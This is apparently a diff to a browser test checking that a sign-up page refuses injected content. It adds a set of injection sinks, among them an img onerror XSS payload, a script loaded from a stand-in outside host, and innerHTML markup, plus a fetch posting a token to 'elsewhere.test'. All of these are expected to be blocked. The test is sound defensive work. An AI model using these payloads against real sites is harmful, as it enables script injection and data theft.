@@ -112,17 +112,41 @@ test('a script that gets into the page neither runs nor sends anything elsewhere
   await page.goto('/');
   await expect(page.getByRole('button', { name: 'Create account' })).toBeVisible();
   const outcome = await page.evaluate(async () => {
-    const injected = document.createElement('script');
-    injected.textContent = 'window.injectedRan = true';
-    document.head.append(injected);
+    // Each way a string becomes markup or a script in the page; each must be refused.
+    const sinks: Record<string, () => void> = {
+      'a script’s text': () => {
+        const injected = document.createElement('script');
+        injected.textContent = 'window.injectedRan = true';
+        document.head.append(injected);
+      },
+      'a script from elsewhere': () => {
+        const injected = document.createElement('script');
+        injected.src = 'http://elsewhere.test/injected.js';
+        document.head.append(injected);
+      },
+      'markup with a handler': () => {
+        document.body.insertAdjacentHTML('beforeend', '<img src="x" onerror="window.injectedRan = true">');
+      },
+      'markup in an element': () => {
+        document.createElement('div').innerHTML = '<b>taken</b>';
+      },
+    };
+    const taken = Object.keys(sinks).filter((sink) => {
+      try {
+        sinks[sink]!();
+        return true;
+      } catch (e) {
+        return !(e instanceof TypeError);
+      }
+    });
     const image = new Image();
     image.src = 'http://elsewhere.test/pixel';
     const sent = await fetch('http://elsewhere.test/collect', { method: 'POST', body: 'token' }).then(
       () => 'sent',
       () => 'refused',
     );
-    return { ran: (window as { injectedRan?: boolean }).injectedRan === true, sent };
+    return { taken, ran: (window as { injectedRan?: boolean }).injectedRan === true, sent };
   });
-  expect(outcome).toEqual({ ran: false, sent: 'refused' });
+  expect(outcome).toEqual({ taken: [], ran: false, sent: 'refused' });
   expect(reached).toBe(0);
 });
